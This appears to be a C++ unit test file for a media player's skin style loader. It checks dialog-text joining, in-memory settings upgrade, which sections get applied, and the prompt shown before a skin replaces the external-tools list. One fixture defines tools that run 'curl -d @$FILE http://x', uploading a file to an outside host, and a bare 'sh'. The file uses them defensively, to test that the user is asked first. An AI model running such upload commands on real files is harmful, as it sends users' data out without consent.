// A skin's style file: its questions, the tools rule, and what it applies.
#include "skins/style_file.h"

#include <gtest/gtest.h>

#include "settings/settings_question.h"
#include "settings/settings_upgrade.h"
#include "support/temp_folder.h"

namespace lorvo {
namespace {

using test::TempFolder;

// The clock is fixed and the locale is C. The data folder is the test's temporary folder.
SettingsUpgrade Upgrade(const TempFolder& data) {
  return SettingsUpgrade(QStringLiteral("3.0.0.0"), data.Path(), [] { return QDateTime(QDate(2026, 1, 2), QTime(3, 4, 5)); },
                         QLocale::c());
}

// Write returns the path of the file it wrote, and that path is passed straight to
// StyleFile::Load.
std::optional<StyleFile> LoadStyle(const TempFolder& folder, const QByteArray& text) {
  return StyleFile::Load(folder.Write(QStringLiteral("Style.ini"), text), Upgrade(folder));
}

struct QuestionCase {
  const char* Name;
  const char* System;
  const char16_t* Question;
};

// Title and text are joined by a blank line. An empty title counts as unset. Surrounding quotes
// are stripped, but inner spaces stay.
TEST(SettingsFileQuestion, JoinsTitleAndTextOrTakesTheOneThatIsSet) {
  const QuestionCase cases[] = {
      {"both", "DialogTitle=\"青いスキン\"\r\nDialogText=設定を変更します", u"青いスキン\r\n\r\n設定を変更します"},
      {"title only", "DialogTitle=Title\r\n", u"Title"},
      {"text only", "DialogText=\"  Text \"\r\n", u"  Text "},
      {"an empty title", "DialogTitle=\"\"\r\nDialogText=Text\r\n", u"Text"},
      {"neither", "Caption=Blue\r\n", u""},
  };
  for (const QuestionCase& c : cases)
    EXPECT_EQ(SettingsFileQuestion(IniFile::FromText(QString::fromUtf8(QByteArray("[System]\r\n") + c.System))),
              QString::fromUtf16(c.Question))
        << c.Name;
}

TEST(StyleFile, IsUpgradedInMemoryAndTheSkinFolderIsNeverWritten) {
  TempFolder folder;
  const QByteArray text =
      "[System]\r\nVersion=2.8.0.0\r\nDialogText=\"AutoClose stays as written\"\r\n"
      "[General]\r\nAutoClose=1\r\n";
  const std::optional<StyleFile> style = LoadStyle(folder, text);
  ASSERT_TRUE(style);
  EXPECT_EQ(folder.Read(QStringLiteral("Style.ini")), text);
  EXPECT_EQ(style->Question(), QStringLiteral("AutoClose stays as written"));
  const IniFile settings = style->Settings(true);
  EXPECT_EQ(settings.ReadInteger(u"General", u"CompleteEnabled", 0), 1);
  EXPECT_FALSE(settings.HasKey(u"General", u"AutoClose"));
}

// Skin, Play, History and System are dropped, and "control" becomes "Control". The keyless Button
// section is kept. The result is not in the file's order, and FileExt values keep their quotes.
TEST(StyleFile, AppliesOnlyTheSettingsSectionsAndNeverTheSkinChoice) {
  TempFolder folder;
  const std::optional<StyleFile> style = LoadStyle(
      folder,
      "[System]\r\nVersion=3.0.0.0\r\n[Skin]\r\nSkinDirectory=Other\r\n[Play]\r\nVolume=0\r\n[History]\r\nItem0=x\r\n"
      "[control]\r\nDisplayColor=255\r\n[Button]\r\n[FileExt]\r\nItem0=\".mp4\"\r\n[Window]\r\nLeft=5\r\n");
  ASSERT_TRUE(style);
  const IniFile settings = style->Settings(true);
  // Names as the section readers know them; a section without keys still replaces its list.
  EXPECT_EQ(settings.SectionNames(), (QStringList{QStringLiteral("Window"), QStringLiteral("Control"),
                                                  QStringLiteral("Button"), QStringLiteral("FileExt")}));
  EXPECT_EQ(settings.ReadInteger(u"Control", u"DisplayColor", 0), 255);
  EXPECT_EQ(settings.Value(u"FileExt", u"Item0"), QStringLiteral("\".mp4\""));
  EXPECT_EQ(style->ToolsQuestion(), QString());
  EXPECT_EQ(StyleFile::AppliedSections().size(), 10);
  EXPECT_FALSE(StyleFile::AppliedSections().contains(QStringLiteral("Skin")));
}

// Only entries with a FileName are listed, as FileName and Parameters with quotes removed, so the
// "-" caption at Item1 gives no line. The tools question is asked although the file has no
// question of its own.
TEST(StyleFile, ToolsAreListedAndAskedForEvenWithoutAQuestionOfItsOwn) {
  TempFolder folder;
  const std::optional<StyleFile> style = LoadStyle(
      folder,
      "[System]\r\nVersion=3.0.0.0\r\n"
      "[General]\r\nShowExt=1\r\n"
      "[Tool]\r\nCount=3\r\nItem0Caption=Mail\r\nItem0FileName=\"/usr/bin/curl\"\r\nItem0Parameters=\"-d @$FILE http://x\"\r\n"
      "Item1Caption=-\r\nItem2Caption=Shell\r\nItem2FileName=sh\r\n");
  ASSERT_TRUE(style);
  EXPECT_EQ(style->Question(), QString());
  EXPECT_EQ(style->ToolsQuestion(),
            QStringLiteral("このスタイルは外部ツールの一覧を次の内容に置き換えます。\r\n\r\n"
                           "/usr/bin/curl -d @$FILE http://x\r\nsh\r\n\r\n登録しますか？"));
  // Accepted: the tools come along; declined: everything else does.
  EXPECT_EQ(style->Settings(true).ReadInteger(u"Tool", u"Count", 0), 3);
  // Declining drops only the Tool section; General still applies.
  const IniFile declined = style->Settings(false);
  EXPECT_FALSE(declined.HasSection(u"Tool"));
  EXPECT_TRUE(declined.ReadBool(u"General", u"ShowExt", false));
}

// Count=0 still asks, with a placeholder line for the list. With 25 tools, p0 to p19 are listed
// and one line counts the other 5.
TEST(StyleFile, AToolSectionWithoutProgramsOrWithManyStillAsks) {
  TempFolder folder;
  const std::optional<StyleFile> empty = LoadStyle(folder, "[Tool]\r\nCount=0\r\n");
  ASSERT_TRUE(empty);
  EXPECT_EQ(empty->ToolsQuestion(),
            QStringLiteral("このスタイルは外部ツールの一覧を次の内容に置き換えます。\r\n\r\n(なし)\r\n\r\n登録しますか？"));

  QByteArray many = "[Tool]\r\nCount=25\r\n";
  for (int i = 0; i < 25; ++i) many += QStringLiteral("Item%1FileName=p%1\r\n").arg(i).toUtf8();
  const std::optional<StyleFile> style = LoadStyle(folder, many);
  ASSERT_TRUE(style);
  const QString question = style->ToolsQuestion();
  EXPECT_TRUE(question.contains(QStringLiteral("\r\np19\r\nほか 5 個のツール\r\n"))) << question.toStdString();
  EXPECT_FALSE(question.contains(QStringLiteral("p20")));
}

TEST(StyleFile, AMissingOrUnreadableFileIsNoStyle) {
  TempFolder folder;
  // A Style.ini that does not exist gives no style.
  EXPECT_FALSE(StyleFile::Load(folder.File(QStringLiteral("Style.ini")), Upgrade(folder)));
  // Bytes that are neither UTF-8 nor code page 932.
  EXPECT_FALSE(LoadStyle(folder, QByteArray("[General]\r\nA=\x81\x7f\xff\r\n")));
}

}  // namespace
}  // namespace lorvo
